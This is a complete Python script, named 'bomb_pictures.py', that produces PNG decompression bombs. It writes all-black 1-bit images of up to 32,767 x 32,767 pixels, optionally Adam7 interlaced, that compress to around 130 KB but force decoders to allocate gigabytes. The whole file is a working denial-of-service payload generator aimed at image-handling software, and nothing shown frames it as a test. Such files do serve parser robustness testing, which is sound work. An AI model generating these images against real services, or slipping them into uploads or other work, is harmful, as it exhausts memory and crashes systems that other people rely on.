"""Pictures that are small files and huge pictures: a grey PNG of one bit a
pixel, all black, of any size up to 32,767 x 32,767, plain or Adam7
interlaced. Its rows are zeros, so zlib squeezes a gigapixel into some
130 KB; the reader still needs a byte a pixel for the preview, and four for
an interlaced picture decoded whole.

    bomb_pictures.py WIDTH HEIGHT OUT.png [--interlaced]
"""
import struct
import sys
import zlib

# Adam7: the start and the step of each pass, across and down.
PASSES = [(0, 0, 8, 8), (4, 0, 8, 8), (0, 4, 4, 8), (2, 0, 4, 4), (0, 2, 2, 4), (1, 0, 2, 2), (0, 1, 1, 2)]


def chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF)


def write_bomb(path, width, height, interlaced=False):
    if interlaced:
        passes = [((width - x0 + dx - 1) // dx, (height - y0 + dy - 1) // dy) for x0, y0, dx, dy in PASSES]
    else:
        passes = [(width, height)]
    squeeze = zlib.compressobj(9)
    data = []
    for pass_width, pass_height in passes:
        if pass_width == 0 or pass_height == 0:
            continue
        row = bytes(1 + (pass_width + 7) // 8)   # filter byte "none", then the bits
        block = row * max(1, (1 << 20) // len(row))
        rows_in_block = len(block) // len(row)
        left = pass_height
        while left:
            take = min(left, rows_in_block)
            data.append(squeeze.compress(block[:take * len(row)]))
            left -= take
    data.append(squeeze.flush())
    idat = b"".join(data)
    header = struct.pack(">IIBBBBB", width, height, 1, 0, 0, 0, 1 if interlaced else 0)
    with open(path, "wb") as f:
        f.write(b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", header) + chunk(b"IDAT", idat) + chunk(b"IEND", b""))


if __name__ == "__main__":
    write_bomb(sys.argv[3], int(sys.argv[1]), int(sys.argv[2]), "--interlaced" in sys.argv[4:])
